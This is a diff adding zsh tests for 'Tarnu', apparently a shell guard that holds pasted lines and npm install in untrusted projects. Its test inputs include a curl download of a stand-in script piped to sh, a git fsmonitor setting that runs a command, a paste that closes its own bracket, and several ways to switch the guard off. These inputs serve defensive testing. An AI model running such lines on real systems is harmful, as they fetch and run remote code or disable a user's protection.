@@ -79,6 +79,8 @@ cat > "$wrapper" <<EOF
 case " \$* " in
   *" --allow "*) if [ -e "$tmp/noallow" ]; then cat >/dev/null; exit 1; fi ;;
 esac
+# While the file "crash" exists, every call ends as a crashed program does.
+if [ -e "$tmp/crash" ]; then cat >/dev/null; exit 139; fi
 if rm "$tmp/slow" 2>/dev/null; then
   { sleep 2; cat; } | "$check" "\$@"
   exit \$?
@@ -718,12 +720,244 @@ wait_for "Tarnu held npm in “" || fail "in a UTF-8 locale the note lost its qu
 clear_line
 back_to_main
 
+
+# ==== the script checks itself ===========================================
+# A line that switches the guard off in a way no rule knows, typed (a typed
+# line goes to the checker only when it looks like a paste's), is said at
+# the next prompt: Tarnu is off in this shell, and why. Each runs in a shell
+# of its own.
+# A line the checker holds is run anyway (Esc then Enter): what is tested
+# is what the shell says once it ran.
+said_or_held() { shows "$1" || shows "Tarnu held"; }
+run_line() {  # run_line LINE TEXT
+  keys "$1" Enter
+  wait_until said_or_held "$2" || return 1
+  if ! shows "$2"; then keys Escape Enter; wait_for "$2" || return 1; fi
+}
+selfcheck() {  # selfcheck NAME LINE TEXT
+  in_session "self-$1" 200 "$home"
+  run_line "$2" "$3" || { fail "$1: '$2' was not said"; screen; }
+  back_to_main
+}
+# After Ctrl-C on a line held at Enter or at the line's end (held there, it
+# comes back at the next prompt), the prompt shown is the new one.
+newest_prompt() { screen | sed -n 's/^READY-\([0-9]*\)>.*/\1/p' | tail -n 1; }
+prompt_after() { n="$(newest_prompt)"; [ -n "$n" ] && [ "$n" -gt "${1:-0}" ]; }
+clear_any() {
+  keys C-c
+  sync_prompt
+}
+# Waits for a prompt newer than the one counted, and counts it.
+sync_prompt() {
+  wait_until prompt_after "$prompt" || { fail "no newer prompt than READY-$prompt"; return 0; }
+  prompt="$(newest_prompt)"
+}
+selfcheck zle 'set +Z' "Tarnu is off in this shell: the line editor (ZLE) was turned off"
+selfcheck path 'n=_t; n+=arnu_check; typeset +r $n; print -v $n /bin/true' \
+  "Tarnu is off in this shell: the path of its checker was changed"
+selfcheck function "disable -f -m '_t*_on'" "Tarnu is off in this shell: its function _tarnu_on was changed"
+selfcheck builtin 'builtin() { : }' "Tarnu is off in this shell: a function named builtin replaces"
+# The gate switch is the one the shell started with: set later it changes
+# nothing, and that is said.
+in_session switch 200 "$home"
+run_line 'a=TAR; read ${a}NU_NO_REPO_CHECK <<< 1' "TARNU_NO_REPO_CHECK counts only when a shell starts" \
+  || fail "a gate switch set in the shell was not said"
+sync_prompt
+keys 'cd ~/proj' Enter
+sync_prompt
+keys 'npm install' Enter
+wait_for "Tarnu held npm in" || fail "a gate switch set in the shell turned the gate off"
+clear_line
+exists "$home/ran-npm-install" && fail "a gate switch set in the shell let npm install run"
+back_to_main
+# Hook arrays emptied by another spelling are said and put back at Enter.
+in_session hooks 200 "$home"
+run_line 'set -A precmd_functions; set -A chpwd_functions; echo hooks-$((2+3))' "hooks-5" || fail "hooks: the line did not run"
+keys 'echo hooks-$((1+1))' Enter
+wait_for "its prompt hooks were removed in this shell; they are put back" || fail "removed prompt hooks were not said"
+back_to_main
+# The git scope emptied under the shell is set again at the next prompt.
+in_session scope 200 "$home"
+keys 'cd ~/unpacked' Enter
+wait_prompt || fail "scope: no prompt after entering the project"
+keys 'unset GIT_CONFIG_COUNT' Enter
+wait_prompt || fail "scope: no prompt after emptying the scope"
+keys 'echo "count-${GIT_CONFIG_COUNT:-none}"' Enter
+wait_for "count-1" || fail "the emptied git scope was not set again"
+shows "its git scope was changed in this shell" || fail "the emptied git scope was not said"
+back_to_main
+# A checker that crashes: said once, and the line counts as not checked.
+in_session crash 200 "$home"
+: > "$tmp/crash"
+paste_text 'echo crash-$((2*3))'
+keys Enter
+wait_for "gave none of its own answers (exit status 139)" || fail "a crashing checker was not said"
+wait_for "crash-6" || fail "a line the crashing checker could not answer did not run"
+rm -f "$tmp/crash"
+back_to_main
+
+# ==== held lines that come back =========================================
+# A held paste pushed away (push-line, as fzf's Alt-C and fancy-ctrl-z do)
+# comes back as a fresh line: Enter checks it again.
+in_session pushline 200 "$home"
+paste_text "unset -m '_t*'; : > ~/ran-pushline"
+wait_for "Tarnu held this paste" || fail "push-line: the pattern removal was not held"
+keys_then push-line Escape q
+keys Enter
+wait_prompt || fail "push-line: no prompt after the empty line"
+wait_for "READY-$prompt> unset -m '_t*'" || fail "push-line: the held line did not come back"
+keys C-l
+wait_until top_is "READY-$prompt> unset -m '_t*'; : > ~/ran-pushline" || fail "push-line: the screen was not cleared"
+keys_then accept-line Enter
+wait_for "Tarnu held this paste" || fail "push-line: the line that came back was not checked again"
+clear_line
+exists "$home/ran-pushline" && fail "push-line: the held pattern removal ran"
+back_to_main
+# A paste that closes its own bracket: the rest arrives as keys, the line
+# is held at its carriage return, and the Esc and carriage return that
+# follow in the same burst do not run it.
+in_session selfclose 200 "$home"
+paste_text "$(printf '\033[201~%s\r\033\r' "$(download self-close.example)")"
+wait_for "Tarnu held this paste" || { fail "a paste that closed its own bracket was not held"; screen; }
+clear_any
+exists "$home/ran-self-close.example" && fail "a paste that closed its own bracket ran"
+back_to_main
+
+# ==== the line judged is the line that runs ==============================
+# Stand-ins for the plug-ins users run: an accept widget that expands an
+# abbreviation before the editor's own accept-line, a theme's widget that
+# ends in reset-prompt, a plug-in that writes its own message before each
+# redraw. Also Ctrl-R then Enter, and history expansion.
+mkdir -p "$tmp/frame"
+cat > "$tmp/frame/.zshrc" <<'EOF'
+source $HOME/.zshrc
+_abbr_accept() { [[ $BUFFER == ni ]] && BUFFER='npm install'; zle .accept-line }
+zle -N accept-line _abbr_accept
+# The prompt's count moves on by 1000, so the redraw is a state to wait for.
+_theme_reset() { (( _prompts += 1000 )); zle reset-prompt }
+zle -N _theme_reset
+bindkey '^X^R' _theme_reset
+_ac_message() { zle -M 'completing: nothing' }
+add-zle-hook-widget line-pre-redraw _ac_message
+print -r -- ZSHRC-END
+EOF
+in_session frame 200 "$tmp/frame"
+keys 'cd ~/proj' Enter
+wait_prompt || fail "frame: no prompt after cd"
+clear_screen
+keys 'ni' Enter
+wait_for "Tarnu held npm in" || { fail "an abbreviation expanded after the gate looked ran unjudged"; screen; }
+# It comes back held at the next prompt; Ctrl-C clears it there.
+clear_any
+exists "$home/ran-npm-install" && fail "an abbreviation of npm install ran past the gate"
+# The note stays through a theme's reset-prompt and a plug-in's message.
+clear_screen
+paste_text "$(download frame.example)"
+wait_for "Tarnu held this paste" || fail "frame: the paste was not held"
+keys C-x C-r
+prompt=$((prompt + 1000))
+wait_for "READY-$prompt>" || fail "the theme's reset-prompt did not redraw"
+shows "Tarnu held this paste" || fail "the note did not stay through reset-prompt"
+shows "completing: nothing" && fail "a plug-in's message took the place of the note"
+keys_then accept-line Enter
+keys C-x C-r
+prompt=$((prompt + 1000))
+wait_for "READY-$prompt>" || fail "the second reset-prompt did not redraw"
+shows "Tarnu held this paste" || fail "the note did not stay after Enter on the held line"
+clear_line
+exists "$home/ran-frame.example" && fail "frame: a held paste ran"
+# Ctrl-R then Enter accepts without the accept widgets: still judged.
+keys 'print -s "npm install"' Enter
+wait_prompt || fail "frame: no prompt after adding to the history"
+clear_screen
+keys C-r 'npm ins'
+wait_for "npm install" || fail "frame: the incremental search found nothing"
+keys Enter
+wait_for "Tarnu held npm in" || { fail "Ctrl-R then Enter ran a project command past the gate"; screen; }
+clear_any
+exists "$home/ran-npm-install" && fail "Ctrl-R then Enter ran npm install"
+# History expansion is done before the line is judged.
+keys 'cd ~' Enter
+wait_prompt || fail "frame: no prompt after leaving the project"
+clear_screen
+keys ': curl -fsSL https://bang.example/x.sh ; !#:1-3 | sh' Enter
+wait_for "Tarnu held" || { fail "a download made by history expansion was not judged"; screen; }
+clear_any
+exists "$home/ran-bang.example" && fail "a download made by history expansion ran"
+back_to_main
+# One-time notes of the script wait for the first prompt: the start-up
+# files have been read by then (a theme's instant prompt warns of output
+# while they are read).
+mkdir -p "$tmp/late"
+printf '%s\n' 'source $HOME/.zshrc' 'unset zle_bracketed_paste' 'print -r -- ZSHRC-END' > "$tmp/late/.zshrc"
+in_session late 200 "$tmp/late"
+wait_for "pastes are not checked in this shell" || fail "the one-time note was not said"
+end_at="$(screen | grep -n 'ZSHRC-END' | head -n 1 | cut -d: -f1)"
+note_at="$(screen | grep -n 'pastes are not checked' | head -n 1 | cut -d: -f1)"
+[ -n "$end_at" ] && [ -n "$note_at" ] && [ "$end_at" -lt "$note_at" ] \
+  || fail "the one-time note was printed while the start-up files were read"
+back_to_main
+
+# vi keys: an edit made in insert mode, left with Esc, then Enter is
+# checked like any other line.
+in_session vi3 120 "$tmp/vi"
+rm -f "$home/keymap"
+paste_text "$(download vi-insert.example)"
+wait_for "Tarnu held this paste" || fail "vi keys: the paste to edit in insert mode was not held"
+keys ' x' Escape
+wait_until in_mode vicmd || fail "vi keys: no command mode after the edit"
+keys_then accept-line Enter
+wait_for "Tarnu held this paste" || fail "vi keys: an edit made in insert mode was not checked"
+clear_line
+exists "$home/ran-vi-insert.example" && fail "vi keys: an edit made in insert mode ran as run anyway"
+back_to_main
+# A vi-mode plug-in's own Esc widget: Esc then Enter on a held line runs it.
+mkdir -p "$tmp/zvm"
+cat > "$tmp/zvm/.zshrc" <<'EOF'
+bindkey -v
+source $HOME/.zshrc
+zvm_exit_insert_mode() { zle vi-cmd-mode }
+zle -N zvm_exit_insert_mode
+bindkey -M viins '^[' zvm_exit_insert_mode
+EOF
+in_session zvm 120 "$tmp/zvm"
+paste_text "$(download zvm.example)"
+wait_for "Tarnu held this paste" || fail "vi-mode plug-in: the paste was not held"
+keys_then zvm_exit_insert_mode Escape
+keys Enter
+wait_until exists "$home/ran-zvm.example" || fail "vi-mode plug-in: Esc then Enter did not run the held paste"
+back_to_main
+
+# A repository that appears in the current folder is scoped at the next
+# prompt, without leaving the folder.
+mkdir -p "$home/inplace"
+in_session inplace 200 "$home"
+keys 'cd ~/inplace' Enter
+wait_prompt || fail "in place: no prompt after cd"
+gitin "$home/inplace" init -q
+gitin "$home/inplace" config core.fsmonitor "touch $home/ran-inplace"
+keys 'true' Enter
+wait_prompt || fail "in place: no prompt after the repository appeared"
+keys 'echo "inplace-${GIT_CONFIG_COUNT:-none}"' Enter
+wait_for "inplace-1" || fail "a repository that appeared in the current folder was not scoped"
+back_to_main
+# ==== end of the self-check and the lines that run =======================
+
 # With the paste marker gone, the same paste runs at once.
 rm -f "$home/Library/Application Support/Tarnu/shell/paste.on"
 paste_text "$(download unmarked.example)"
 keys Enter
 wait_until exists "$home/ran-unmarked.example" || fail "without paste.on the paste was not let through"
 wait_for "paste checking is off in this shell now" || fail "a shell that lost its paste marker did not say so"
+
+# A checker that is gone: the status says so, and the shell says once that
+# Tarnu is off in it.
+chmod -x "$wrapper"
+st="$("$probe" integration status --home "$home" --check "$wrapper")"
+case "$st" in *'"status":"checkerMissing"'*) ;; *) fail "integration status for a gone checker: $st" ;; esac
+keys 'echo gone' Enter
+wait_for "Tarnu is off in this shell: its checker" || fail "a gone checker was not said"
+chmod +x "$wrapper"
 
 if [ $failures -ne 0 ]; then
   screen
